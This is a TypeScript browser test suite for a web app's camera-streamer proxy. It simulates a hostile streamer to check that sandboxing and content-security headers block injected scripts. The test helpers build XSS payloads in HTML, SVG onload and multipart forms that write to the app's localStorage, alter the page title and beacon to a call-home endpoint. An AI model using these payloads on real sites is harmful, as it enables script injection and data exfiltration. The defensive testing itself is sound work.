// Whatever answers on the streamer's address (a hostile streamer, or anything on its plain-HTTP
// Wi-Fi) must not get a script to run as the app: not when the app fetches the proxied paths, not
// when the app navigates to or frames them, and not when a foreign page frames the proxy's address.
// The hostile script would leave a mark in the app's storage and call home; neither may happen.
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { startServer } from '../tools/serve.mjs';
import { createStreamerProxy, type StreamerProxyHandler } from '../tools/streamerProxy.mjs';
import { launchBrowser } from './harness';

const PATHS = [
  ['/input_0.json', 'application/json'],
  ['/input_0_fmtlist.json', 'application/json'],
  ['/?action=wifistatus', 'text/plain; charset=utf-8'],
  ['/?action=get', 'text/plain; charset=utf-8'],
  ['/?action=commandcontrol&dest=0&plugin=0&id=256&group=4&value=0', 'text/plain; charset=utf-8'],
  ['/?action=snapshot', 'image/jpeg'],
  ['/?action=stream', 'multipart/x-mixed-replace; boundary=veralune-frame'],
] as const;

const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0xff, 0xd9]);

let hostile: Server;
let foreign: Server;
let app: Server;
let proxy: StreamerProxyHandler;
let hostileUrl: string;
let foreignUrl: string;
let appUrl: string;
/** Where each call home came from ("control" for the foreign page's own copy of the script). */
const calls: string[] = [];
let controlCalled: () => void = () => {};

async function listen(server: Server): Promise<string> {
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const a = server.address();
  return `http://127.0.0.1:${typeof a === 'object' && a ? a.port : 0}`;
}

/** Marks the app's storage (in whatever origin it runs) and calls home, by every road a page has. */
function script(from: string): string {
  const home = `${hostileUrl}/call?from=${encodeURIComponent(from)}`;
  return [
    `try { localStorage.setItem('pwned', ${JSON.stringify(from)}); } catch (e) {}`,
    `try { parent.localStorage.setItem('pwned', ${JSON.stringify(from)}); } catch (e) {}`,
    `try { top.document.title = 'PWNED'; } catch (e) {}`,
    `try { navigator.storage.getDirectory().then(() => { new Image().src = ${JSON.stringify(`${home}-opfs`)}; }); } catch (e) {}`,
    `new Image().src = ${JSON.stringify(home)};`,
    `try { fetch(${JSON.stringify(home)}, { mode: 'no-cors' }); } catch (e) {}`,
  ].join('\n');
}

const html = (from: string) => `<!doctype html><title>streamer</title><script>${script(from)}</script><img src="x" onerror="${script(`${from}-onerror`).replace(/"/g, '&quot;')}">`;
const svg = (from: string) => `<svg xmlns="http://www.w3.org/2000/svg" onload="${script(`${from}-onload`).replace(/"/g, '&quot;')}"><script>${script(from)}</script></svg>`;

function hostileAnswer(req: IncomingMessage, res: ServerResponse): void {
  const url = new URL(req.url ?? '/', 'http://x');
  if (url.pathname === '/call') {
    const from = url.searchParams.get('from') ?? '?';
    calls.push(from);
    if (from === 'control') controlCalled();
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
    return;
  }
  const path = req.url ?? '';
  if (path === '/input_0_fmtlist.json') {
    res.writeHead(200, { 'Content-Type': 'image/svg+xml' }).end(svg(path));
  } else if (path === '/?action=stream') {
    res.writeHead(200, { 'Content-Type': 'multipart/x-mixed-replace;boundary=x' });
    res.write(`--x\r\nContent-Type: text/html\r\n\r\n${html(path)}\r\n`);
    res.write(Buffer.concat([Buffer.from('--x\r\nContent-Type: image/jpeg\r\n\r\n'), JPEG, Buffer.from('\r\n')]));
    res.end(`--x\r\nContent-Type: text/html\r\n\r\n${html(`${path}-last`)}\r\n--x--\r\n`);
  } else {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'X-Frame-Options': 'ALLOWALL' }).end(html(path));
  }
}

/** A page of another origin: every proxied path in a frame, or (the control) the script itself. */
function foreignAnswer(req: IncomingMessage, res: ServerResponse): void {
  if (req.url === '/control') {
    res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<!doctype html><script>${script('control')}</script>`);
    return;
  }
  const frames = PATHS.map(([p]) => `<iframe src="${appUrl}streamer${p.replace(/&/g, '&amp;')}"></iframe>`).join('');
  res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<!doctype html><title>foreign</title>${frames}`);
}

/**
 * The calls home that reached the streamer's address, other than the control's: the control page
 * runs the same script last, and its call arriving shows any earlier one would have too.
 */
async function callsHome(context: BrowserContext): Promise<string[]> {
  const arrived = new Promise<void>((r) => (controlCalled = r));
  const page = await context.newPage();
  await page.goto(`${foreignUrl}/control`);
  await arrived;
  await page.close();
  return calls.filter((c) => !c.startsWith('control'));
}

async function appMark(page: Page): Promise<{ mark: string | null; title: string }> {
  await page.goto(appUrl);
  return page.evaluate(() => ({ mark: localStorage.getItem('pwned'), title: document.title }));
}

/** Waits for each frame's load (a refused frame loads its error page). */
async function framesLoaded(page: Page, count: number): Promise<void> {
  await page.waitForFunction((n) => document.querySelectorAll('iframe').length === n, count);
  await page.evaluate(() =>
    Promise.all(
      [...document.querySelectorAll('iframe')].map(
        (f) =>
          new Promise<void>((resolve) => {
            if (f.dataset.loaded === '1') resolve();
            f.addEventListener('load', () => resolve(), { once: true });
            f.addEventListener('error', () => resolve(), { once: true });
          }),
      ),
    ),
  );
}

describe('a hostile streamer behind the app’s proxy', () => {
  let browser: Browser;
  const proxyLog: string[] = [];

  beforeAll(async () => {
    hostile = createServer(hostileAnswer);
    hostileUrl = await listen(hostile);
    proxy = createStreamerProxy({ target: hostileUrl, log: (l) => proxyLog.push(l) });
    app = (await startServer({ root: inject('testBuildDir'), port: 0, extraHandlers: [proxy] })) as Server;
    appUrl = `${await (async () => {
      const a = app.address();
      return `http://127.0.0.1:${typeof a === 'object' && a ? a.port : 0}`;
    })()}/`;
    foreign = createServer(foreignAnswer);
    foreignUrl = await listen(foreign);
    browser = await launchBrowser();
  });

  afterAll(async () => {
    await browser?.close();
    proxy?.close();
    for (const s of [app, foreign, hostile]) {
      if (!s) continue;
      s.closeAllConnections();
      await new Promise<void>((r) => s.close(() => r()));
    }
  });

  it('serves every proxied path under its own type with the sandboxing headers', async () => {
    const context = await browser.newContext();
    try {
      const page = await context.newPage();
      await page.goto(appUrl);
      const seen = await page.evaluate(async (paths) => {
        const out: Record<string, string | null>[] = [];
        for (const p of paths) {
          const r = await fetch(`/streamer${p}`, { cache: 'no-store' });
          await r.arrayBuffer();
          out.push({
            type: r.headers.get('content-type'),
            csp: r.headers.get('content-security-policy'),
            nosniff: r.headers.get('x-content-type-options'),
            corp: r.headers.get('cross-origin-resource-policy'),
          });
        }
        return out;
      }, PATHS.map(([p]) => p));
      expect(await callsHome(context)).toEqual([]);
      expect(await appMark(page)).toEqual({ mark: null, title: expect.not.stringContaining('PWNED') });
      expect(seen).toEqual(
        PATHS.map(([, type]) => ({ type, csp: "default-src 'none'; sandbox; frame-ancestors 'none'", nosniff: 'nosniff', corp: 'same-origin' })),
      );
    } finally {
      await context.close();
    }
  });

  it('runs no streamer script when the app navigates to or frames a proxied path', async () => {
    const context = await browser.newContext();
    try {
      const page = await context.newPage();
      const served: { type?: string; csp?: string }[] = [];
      const titles: string[] = [];
      for (const [p] of PATHS) {
        const response = await page.goto(`${appUrl}streamer${p}`);
        served.push({ type: response?.headers()['content-type'], csp: response?.headers()['content-security-policy'] });
        titles.push(await page.evaluate(() => document.title));
      }
      await page.goto(appUrl);
      await page.evaluate((paths) => {
        for (const p of paths) {
          const f = document.createElement('iframe');
          f.addEventListener('load', () => (f.dataset.loaded = '1'));
          f.src = `/streamer${p}`;
          document.body.appendChild(f);
        }
      }, PATHS.map(([p]) => p));
      await framesLoaded(page, PATHS.length);
      expect(await page.evaluate(() => ({ mark: localStorage.getItem('pwned'), title: document.title.includes('PWNED') }))).toEqual({ mark: null, title: false });
      expect(await callsHome(context)).toEqual([]);
      expect((await appMark(page)).mark).toBeNull();
      expect(titles).not.toContain('PWNED');
      expect(served).toEqual(PATHS.map(([, type]) => ({ type, csp: "default-src 'none'; sandbox; frame-ancestors 'none'" })));
    } finally {
      await context.close();
    }
  });

  it('runs no streamer script when a foreign page frames the proxy', async () => {
    const context = await browser.newContext();
    try {
      const page = await context.newPage();
      // The page's load waits for its frames.
      await page.goto(`${foreignUrl}/frames`);
      expect(page.frames()).toHaveLength(PATHS.length + 1);
      expect(await page.evaluate(() => document.title)).toBe('foreign');
      expect(await callsHome(context)).toEqual([]);
      expect(await appMark(page)).toEqual({ mark: null, title: expect.not.stringContaining('PWNED') });
      // Every frame was refused: none holds the app's origin.
      const origins = await Promise.all(page.frames().filter((f) => f !== page.mainFrame()).map((f) => f.evaluate(() => location.origin).catch(() => 'unreachable')));
      expect(origins).not.toContain(appUrl.replace(/\/$/, ''));
    } finally {
      await context.close();
    }
  });
});
